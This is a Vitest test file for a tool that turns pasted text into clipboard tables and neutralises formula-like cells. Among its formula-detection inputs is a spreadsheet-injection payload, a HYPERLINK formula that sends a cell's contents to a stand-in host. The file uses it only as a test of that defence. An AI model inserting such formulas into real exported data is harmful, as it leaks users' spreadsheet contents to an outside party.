/*
 * Checks the route from plain text to clipboard tables. cellulesDuTableau cuts a text into tables,
 * rows and cells, or gives null when it finds no table, and that nested array is what the HTML and
 * tab-text writers take. Formula detection is checked alone first, then through its effect on both
 * outputs. The last group runs the same route on texts at or just under the size limit.
 */
import { describe, expect, it } from 'vitest';
import {
  TEXTE_RESULTAT_MAX,
  cellulesDuTableau,
  estFormule,
  tableauxEnHtml,
  tableauxEnTexte,
} from '../../src/main/ecriture';

describe('cellulesDuTableau', () => {
  // Expected values nest as tables, rows, cells. A tab between cells outranks the other separators
  // for the lines around it too: 'a | b\tc' gives 'a | b' and 'c', and 'd  e;f' stays whole. A
  // header of two labels over rows of three cells gets an empty first cell, but a single-cell
  // first row counts as a title and stays put.
  it.each([
    [
      'pipe borders and a separator line',
      '| Tâche | Responsable | Échéance |\n|---|:---:|---|\n| Devis | Marie | 12/03 |',
      [[['Tâche', 'Responsable', 'Échéance'], ['Devis', 'Marie', '12/03']]],
    ],
    [
      'pipes without borders, indented, trailing blanks',
      '  a | b | c  \t\n d|e|f |',
      [[['a', 'b', 'c'], ['d', 'e', 'f']]],
    ],
    [
      'runs of two spaces or more',
      'Nom    Âge  Ville\nAnne   31   Lyon',
      [[['Nom', 'Âge', 'Ville'], ['Anne', '31', 'Lyon']]],
    ],
    ['a single space does not cut', 'Jean Dupont  Paris 12e', [[['Jean Dupont', 'Paris 12e']]]],
    ['semicolons', 'a;b;c\nd; e ;f', [[['a', 'b', 'c'], ['d', 'e', 'f']]]],
    [
      'one tab anywhere: every line cut at tabs only',
      'a | b\tc\nd  e;f',
      [[['a | b', 'c'], ['d  e;f']]],
    ],
    ['a trailing tab is trailing white space', 'a|b\t\nc|d', [[['a', 'b'], ['c', 'd']]]],
    [
      'blocks at blank lines, CR LF, a blank line of spaces and tabs',
      'a|b\r\nc|d\r\n \t\r\n\r\ne;f\r\n',
      [[['a', 'b'], ['c', 'd']], [['e', 'f']]],
    ],
    [
      'header one label short: shifted right',
      '| Q1 | Q2 |\n|---|---|\n| Ventes | 10 | 12 |\n| Coûts | 7 | 8 |',
      [[['', 'Q1', 'Q2'], ['Ventes', '10', '12'], ['Coûts', '7', '8']]],
    ],
    [
      'one-cell title: not shifted',
      'Budget\nPoste;Montant',
      [[['Budget'], ['Poste', 'Montant']]],
    ],
    [
      'bold marks and lone dashes',
      '| **Total** | - | – | — | -5 | ** |',
      [[['Total', '', '', '', '-5', '**']]],
    ],
    [
      'header shift is per table',
      'a;b\n1;2;3\n\nx;y\n4;5',
      [[['', 'a', 'b'], ['1', '2', '3']], [['x', 'y'], ['4', '5']]],
    ],
  ])('%s', (_nom, texte, attendu) => {
    expect(cellulesDuTableau(texte)).toEqual(attendu);
  });

  // The answer is null rather than an empty array. Dash-only separator lines do not count as rows,
  // even when their pipes would make two cells.
  it.each([
    ['a one-column list', '- pomme\n- poire\n- prune'],
    ['prose in paragraphs', 'Bonjour,\n\nVoici le compte rendu.\n\nCordialement'],
    ['only separator lines', '|---|---|\n---'],
    ['empty text', ''],
    ['blank lines only', '\n \n\t\r\n'],
  ])('%s is not a table', (_nom, texte) => {
    expect(cellulesDuTableau(texte)).toBeNull();
  });
});

describe('estFormule', () => {
  // A leading + or - counts as a formula unless the rest reads as a number with an optional unit:
  // '-1 200 €' is false, '-B2*3' and a lone '+' are true. An equals sign matters only at the
  // start, so 'a=b' is false.
  it.each([
    ['=HYPERLINK("http://exemple.test/?d="&A1;"clic")', true],
    ['@SUM(A1)', true],
    ['=SUM(A1)', true],
    ['+A1', true],
    ['-B2*3', true],
    ['- une puce', true],
    ['+', true],
    ['+33 6 12 34 56 78', false],
    ['-12,5 %', false],
    ['+4.5$', false],
    ['-15 %', false],
    ['-1 200 €', false],
    ['Total', false],
    ['', false],
    ['a=b', false],
  ])('%j → %s', (cellule, attendu) => {
    expect(estFormule(cellule)).toBe(attendu);
  });
});

describe('clipboard forms of a two-table result', () => {
  // The blank line separates a pipe table from a semicolon one. '<y>&amp z' carries raw markup
  // characters through the parse, to be escaped in HTML only.
  const texte = '| A | B |\n|---|---|\n| 1 | =2+3 |\n\nX;<y>&amp z\n@SUM(A1);-15 %';
  // The font list contains double quotes, so the style attributes have to be delimited by single
  // quotes.
  const S = 'font-family:Calibri,Aptos,"Helvetica Neue",Arial,sans-serif;font-size:11pt;';
  // The doubled backslash is one character in the output, giving \@, the spreadsheet text format.
  const F = S + 'mso-number-format:\\@';
  const tableaux = cellulesDuTableau(texte);

  it('rebuilds both tables', () => {
    expect(tableaux).toEqual([
      [['A', 'B'], ['1', '=2+3']],
      [['X', '<y>&amp z'], ['@SUM(A1)', '-15 %']],
    ]);
  });

  it('HTML: header cells, styles kept whole, text format on formula-like cells, escaping', () => {
    expect(tableauxEnHtml(tableaux ?? [])).toBe(
      '<meta charset="utf-8">' +
        `<table style='${S}border-collapse:collapse'>` +
        `<tr><th style='${S}'>A</th><th style='${S}'>B</th></tr>` +
        `<tr><td style='${S}'>1</td><td style='${F}'>=2+3</td></tr>` +
        '</table>' +
        '<p>&nbsp;</p>' +
        `<table style='${S}border-collapse:collapse'>` +
        `<tr><th style='${S}'>X</th><th style='${S}'>&lt;y&gt;&amp;amp z</th></tr>` +
        `<tr><td style='${F}'>@SUM(A1)</td><td style='${S}'>-15 %</td></tr>` +
        '</table>',
    );
  });

  it('every style attribute ends where it should (no quote cuts it)', () => {
    const html = tableauxEnHtml(tableaux ?? []);
    // The capture stops at the first single quote, so a style cut short would lose its ending
    // here.
    const styles = [...html.matchAll(/ style='([^']*)'/g)].map((m) => m[1]);
    // Two tables plus four cells in each: 2 + 8 = 10.
    expect(styles).toHaveLength(10);
    for (const style of styles) expect(style?.startsWith(S)).toBe(true);
    expect(styles.filter((s) => s?.endsWith('mso-number-format:\\@'))).toHaveLength(2);
  });

  it('tab text: apostrophe before formula-like cells, one empty line between tables', () => {
    expect(tableauxEnTexte(tableaux ?? [])).toBe("A\tB\n1\t'=2+3\n\nX\t<y>&amp z\n'@SUM(A1)\t-15 %");
  });
});

describe('results at the size limit', () => {
  const n = TEXTE_RESULTAT_MAX;

  it('is 400,000 characters', () => {
    // Written as a literal because the other size tests follow the constant and would not notice a
    // change to it.
    expect(TEXTE_RESULTAT_MAX).toBe(400_000);
  });

  it('only pipes: one row of empty cells', () => {
    const tableaux = cellulesDuTableau('|'.repeat(n));
    expect(tableaux).toHaveLength(1);
    // The outer pipes are borders, so n pipes enclose n - 1 cells.
    expect(tableaux?.[0]?.[0]).toHaveLength(n - 1);
    expect(tableaux?.[0]?.[0]?.every((c) => c === '')).toBe(true);
  });

  // repeat drops the fraction of n / 3, so the dash text has 399,999 characters.
  it.each([
    ['only spaces', ' '.repeat(n)],
    ['only tabs', '\t'.repeat(n)],
    ['spaces and tabs', ' \t'.repeat(n / 2)],
    ['blank lines', ' \n'.repeat(n / 2)],
    ['separator dashes', '--|'.repeat(n / 3)],
  ])('%s: not a table', (_nom, texte) => {
    expect(cellulesDuTableau(texte)).toBeNull();
  });

  it.each([
    ['pipes and spaces', '| '.repeat(n / 2)],
    ['one pipe per row', 'a|b\n'.repeat(n / 4)],
    ['words between runs of spaces', 'ab   '.repeat(n / 5)],
    ['tabs between letters', 'a\t'.repeat(n / 2)],
    ['many short rows', 'x | y | z\n'.repeat(n / 10)],
  ])('%s: completes', (_nom, texte) => {
    const tableaux = cellulesDuTableau(texte);
    // Checked before the writers run, since the ?? [] fallback would turn a null into an empty
    // list.
    expect(tableaux).not.toBeNull();
    expect(tableauxEnTexte(tableaux ?? []).length).toBeGreaterThan(0);
    expect(tableauxEnHtml(tableaux ?? []).length).toBeGreaterThan(0);
  });
});
